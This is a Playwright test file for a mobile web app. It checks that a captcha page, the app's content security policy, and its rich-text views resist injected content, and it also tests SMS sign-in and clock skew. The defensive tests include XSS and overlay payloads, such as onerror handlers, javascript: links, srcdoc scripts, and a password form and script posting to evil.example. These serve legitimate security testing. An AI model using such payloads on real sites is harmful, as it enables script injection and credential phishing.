import { expect, test, type Page } from '@playwright/test'
import { nextReply, requestLog, resetServer, signIn, topPage } from './helpers'

const toast = (page: Page, text: string) => page.locator('.van-toast').getByText(text, { exact: true })

test.beforeEach(async ({ request }) => {
  await resetServer(request)
})

test.describe('captcha page and content policy', () => {
  test('the captcha page ignores a script and app id in its address and loads only the configured widget', async ({ page }) => {
    const foreign: string[] = []
    page.on('request', (r) => {
      if (new URL(r.url()).hostname === 'evil.example') foreign.push(r.url())
    })
    await page.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/javascript', body: 'window.__stolen = 1' }))
    await page.goto('/hybrid/html/local.html?script=https%3A%2F%2Fevil.example%2Fsteal.js&appid=evil')
    // the fake widget from the build settings shows its button
    await expect(page.getByRole('button', { name: '验证', exact: true })).toBeVisible()
    expect(await page.evaluate(() => (window as unknown as { __stolen?: number }).__stolen)).toBeUndefined()
    expect(foreign).toEqual([])
  })

  test('the policy refuses a script injected into the app page, inline or as a handler', async ({ page }) => {
    await page.goto('/')
    await expect(page.getByText('跳过')).toBeVisible()
    const outcome = await page.evaluate(async () => {
      const violations: string[] = []
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective))
      const host = document.createElement('div')
      host.innerHTML = '<img src="data:," onerror="window.__ranHandler = 1">'
      document.body.appendChild(host)
      const script = document.createElement('script')
      script.textContent = 'window.__ranInline = 1'
      document.body.appendChild(script)
      const outside = document.createElement('script')
      outside.src = 'https://evil.example/steal.js'
      document.body.appendChild(outside)
      await new Promise((resolve) => setTimeout(resolve, 300))
      const ran = window as unknown as Record<string, unknown>
      return { ranInline: ran.__ranInline, ranHandler: ran.__ranHandler, violations }
    })
    expect(outcome.ranInline).toBeUndefined()
    expect(outcome.ranHandler).toBeUndefined()
    expect(outcome.violations.length).toBeGreaterThanOrEqual(2)
    expect(outcome.violations.every((d) => d.startsWith('script-src'))).toBe(true)
  })

  test('signing in with the SMS code still passes the captcha under the policy', async ({ page, request }) => {
    await page.goto('/#/pages/login/login')
    await expect(topPage(page).getByText('登 录')).toBeVisible()
    await page.getByPlaceholder('请输入手机号').fill('13800000001')
    await page.getByRole('button', { name: '获取验证码' }).click()
    await page.frameLocator('iframe[title="验证码"]').getByRole('button', { name: '验证', exact: true }).click()
    await expect(toast(page, '验证码已发送')).toBeVisible()
    await page.getByPlaceholder('请输入验证码').fill('123456')
    await page.getByRole('checkbox', { name: '阅读并同意' }).click()
    await page.getByRole('button', { name: '登 录' }).click()
    await expect(page.locator('.page-host[data-page="pages/home/home"]')).toBeVisible()
    expect((await requestLog(request, '/api/create/login/login'))[0].reply?.code).toBe(1)
  })
})

// Rich texts a hostile back-office account could store.
const HOSTILE: Array<[string, string]> = [
  ['a fixed full-screen block', '<div style="position:fixed;inset:0;z-index:99999;background:#f00">点这里</div>'],
  ['style with position', '<p style="position:absolute;top:0;left:0;width:100vw;height:100vh;text-align:center">居中</p>'],
  ["the library's own overlay class", '<div class="van-overlay" style="display:block">遮罩</div>'],
  ['a javascript: link', '<a href="javascript:window.__pwned=1">javascript</a>'],
  ['an http: link', '<a href="http://evil.example/phish">http</a>'],
  ['a relative link', '<a href="#/pages/home/home">relative</a>'],
  ['a form', '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>'],
  ['an iframe', '<iframe src="https://evil.example/frame" style="position:fixed;inset:0"></iframe>'],
  ['srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['an onerror image', '<img src="x" onerror="window.__pwned=1"><svg><image href="x" onerror="window.__pwned=1"/></svg>'],
  ['a style element', '<style>.nav-bar{display:none} body{visibility:hidden}</style><p>正文</p>'],
]

const VIEWS = [
  {
    name: 'the article viewer',
    path: '/api/create/article/articleByType',
    url: '/#/pages/home/setInfo/agreementInfo?title=用户协议',
    content: '.article__content',
    data: (html: string) => ({ title: '用户协议', content: html }),
  },
  {
    name: 'the news reader',
    path: '/api/create/village/article/detail',
    url: '/#/pages/home/newsInfo?id=1',
    content: '.content-block__text',
    data: (html: string) => ({ id: 1, title: '资讯', info: '', cover: '', content: [{ type: 'text', content: html }] }),
  },
]

test.describe('hostile rich text', () => {
  for (const view of VIEWS) {
    for (const [name, html] of HOSTILE) {
      test(`${view.name}: ${name} covers nothing and no tap leaves the app window`, async ({ page, context, request }) => {
        // the closing paragraph tells that the text has arrived
        await nextReply(request, { path: view.path, envelope: { code: 1, msg: 'ok', data: view.data(`${html}<p>全文完</p>`) } })
        await signIn(page, { userId: 1 })
        const popups: string[] = []
        context.on('page', (popup) => popups.push(popup.url()))
        await context.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: 'outside' }))
        await page.goto(view.url)
        const top = topPage(page)
        const body = top.locator(view.content)
        await expect(body).toContainText('全文完')

        const found = await body.evaluate((root) => {
          const all = [...root.querySelectorAll('*')]
          return {
            positioned: all.filter((e) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(e).position)).map((e) => e.outerHTML),
            forbidden: all.filter((e) => ['IFRAME', 'FORM', 'INPUT', 'BUTTON', 'STYLE', 'SCRIPT', 'svg'].includes(e.tagName)).map((e) => e.tagName),
            attributes: all.flatMap((e) => [...e.attributes].map((a) => a.name)).filter((a) => a.startsWith('on') || a === 'class' || a === 'srcdoc'),
          }
        })
        expect(found).toEqual({ positioned: [], forbidden: [], attributes: [] })

        // the navigation bar is still on top where it shows
        const title = await top.locator('.nav-bar__title').boundingBox()
        const onTop = await page.evaluate(
          ({ x, y }) => !!document.elementFromPoint(x, y)?.closest('.nav-bar'),
          { x: title!.x + title!.width / 2, y: title!.y + title!.height / 2 },
        )
        expect(onTop).toBe(true)

        const before = page.url()
        for (const link of await body.locator('a').all()) await link.click()
        await page.mouse.click(187, 400)
        await page.waitForTimeout(300)
        expect(page.url()).toBe(before)
        expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
        expect(popups).toEqual([])
      })
    }
  }

  test('an https link of the article viewer opens outside the app, the app window stays', async ({ page, context, request }) => {
    await nextReply(request, {
      path: VIEWS[0].path,
      envelope: { code: 1, msg: 'ok', data: VIEWS[0].data('<p><a href="https://evil.example/rules">平台规则</a></p>') },
    })
    await signIn(page, { userId: 1 })
    await context.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: 'outside' }))
    await page.goto(VIEWS[0].url)
    const before = page.url()
    const [popup] = await Promise.all([context.waitForEvent('page'), topPage(page).getByText('平台规则').click()])
    expect(popup.url()).toBe('https://evil.example/rules')
    expect(page.url()).toBe(before)
    expect(await popup.evaluate(() => window.opener)).toBeNull()
  })
})

test.describe('a phone clock ten minutes ahead', () => {
  test('still saves: the app learns the server time and signs with it; the user reads no server text', async ({ page, request }) => {
    await page.addInitScript((shiftMs) => {
      const RealDate = Date
      class ShiftedDate extends RealDate {
        constructor(...args: ConstructorParameters<DateConstructor> | []) {
          if (args.length === 0) super(RealDate.now() + shiftMs)
          else super(...(args as ConstructorParameters<DateConstructor>))
        }
        static override now(): number {
          return RealDate.now() + shiftMs
        }
      }
      globalThis.Date = ShiftedDate as DateConstructor
    }, 10 * 60 * 1000)
    await signIn(page, { userId: 1 })
    await page.goto('/#/pages/home/userDes?village_id=3101')
    const editor = page.locator('.page-host[data-page="pages/home/userDes"]')
    await expect(editor.getByTestId('counter')).not.toHaveText('0/100')
    await editor.getByLabel('简介').fill('钟快了十分钟也能保存')
    await editor.getByRole('button', { name: '保存' }).click()
    await expect(toast(page, '保存成功')).toBeVisible()

    // the save went out on the server's clock, learnt from the replies before it
    const saves = await requestLog(request, '/api/create/village/village/editVillage')
    expect(saves.map((s) => [s.accepted, s.params.info])).toEqual([[true, '钟快了十分钟也能保存']])
    const refused = (await requestLog(request)).filter((r) => !r.accepted)
    expect(refused.every((r) => /timestamp/.test(r.reason ?? ''))).toBe(true)
    await expect(page.locator('.van-toast').getByText(/timestamp/)).toHaveCount(0)
  })
})
